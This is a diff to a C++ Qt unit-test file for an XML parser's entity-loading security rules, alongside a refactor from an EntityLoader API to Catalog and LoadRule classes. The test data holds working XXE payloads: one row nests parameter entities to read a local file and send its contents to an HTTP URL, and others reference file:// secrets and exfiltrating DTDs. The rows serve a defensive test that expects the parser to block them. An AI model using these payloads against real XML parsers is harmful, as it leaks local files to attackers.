@@ -1,7 +1,8 @@
 #include "arbolex/om/Document.h"
 #include "arbolex/parser/DTD.h"
 #include "arbolex/parser/Entity.h"
-#include "arbolex/parser/EntityLoader.h"
+#include "arbolex/parser/Catalog.h"
+#include "arbolex/parser/LoadRule.h"
 #include "arbolex/parser/XMLException.h"
 #include "arbolex/util/Name.h"
 #include "arbolex/util/StringInputStream.h"
@@ -361,6 +362,11 @@ void TestEntityLoader::originRule_data()
 
     // No request carries local text: not a local file's, read for a module
     // of the internal subset, nor the internal subset's own.
+    QTest::newRow("ATTACK internal subset")
+        << "<!DOCTYPE d [\n<!ELEMENT d EMPTY>\n<!ENTITY % f SYSTEM \"file://{dir}/notes.ent\">\n"
+           "<!ENTITY % x \"&#60;!ENTITY &#37; e &#34;&#60;!ENTITY &#38;#37; s SYSTEM "
+           "'http://127.0.0.1:{port}/x?d=&#37;f;'>&#34;>\">\n%x; %e; %s;\n]>\n<d/>"
+        << local << "invalid" << QStringList{} << QStringList{"/x"};
     QTest::newRow("exfiltration: an http DTD expands a local file the internal subset names")
         << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]><d/>"
         << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
@@ -553,7 +559,7 @@ void TestEntityLoader::readAfterParse_data()
         << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
         << "https://127.0.0.1:{port}/doc.xml" << "secret" << "" << "may not name a local file";
     QTest::newRow("an entity an http DTD declared with local text in its reference")
-        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]>"
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]>"
            "<d>&leak;</d>"
         << local << "leak" << "" << "holds local text";
     QTest::newRow("a relative reference in a document without a place")
@@ -615,14 +621,15 @@ void TestEntityLoader::catalogAnswers()
 {
     QFETCH(QString, answer);
     QFETCH(bool, catalogText);
-    QCOMPARE(EntityLoader::isCatalogText(answer), catalogText);
+    QCOMPARE(Catalog::Answer::of(answer).supplied, catalogText);
     // what the network may name through the catalog: catalog text, or what
     // its own origin serves
-    const auto net = EntityLoader::Trust::network(QStringLiteral("http://www.oasis-open.org:80"));
-    const EntityLoader::Verdict v =
-        EntityLoader::judge(net, EntityLoader::PARAMETER_ENTITY, QStringLiteral("http://elsewhere.test/x.dtd"), answer);
+    const LoadRule::Text net{LoadRule::Trust::network(QStringLiteral("http://www.oasis-open.org:80")), false};
+    const LoadRule::Verdict v = LoadRule::declared(net, LoadRule::PARAMETER_ENTITY,
+                                                   QStringLiteral("http://elsewhere.test/x.dtd"),
+                                                   Catalog::Answer::of(answer));
     const bool sameOrigin = answer.startsWith(QLatin1String("http://www.oasis-open.org/"));
-    QCOMPARE(v == EntityLoader::READ, catalogText || sameOrigin);
+    QCOMPARE(v == LoadRule::READ, catalogText || sameOrigin);
 }
 
 // Within one parse a host name is looked up once: every request to it goes
